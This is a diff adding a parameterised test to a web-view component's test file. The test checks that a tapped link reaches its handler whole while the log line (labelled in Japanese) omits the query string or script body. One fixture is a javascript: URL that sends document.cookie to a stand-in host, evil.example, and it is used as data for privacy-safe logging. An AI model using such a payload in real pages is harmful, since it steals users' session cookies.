@@ -97,6 +97,19 @@ describe('AppWebView', () => {
     );
   });
 
+  it.each([
+    ['https://pay.example/buy?id=KEY-1&item=3', 'https://pay.example/buy', 'KEY-1'],
+    ['javascript:fetch("//evil.example/?k="+document.cookie)', 'javascript:', 'evil.example'],
+  ])('hands %s over whole but logs it as %s', async (url, shown, hidden) => {
+    const onLinkTap = vi.fn();
+    renderView(<AppWebView html="<p>x</p>" onLinkTap={onLinkTap} />);
+    const iframe = await loadedFrame();
+    report(iframe.contentWindow, tokenOf(iframe), url);
+    expect(onLinkTap).toHaveBeenCalledExactlyOnceWith(url);
+    expect(logs.messages()).toContain(`【ウェブビュー】リンクタップ: ${shown}`);
+    expect(logs.messages().filter((line) => line.includes(hidden))).toEqual([]);
+  });
+
   it('ignores reports from any other window, and reports without its token', async () => {
     const onLinkTap = vi.fn();
     renderView(<AppWebView html="<p>x</p>" onLinkTap={onLinkTap} />);
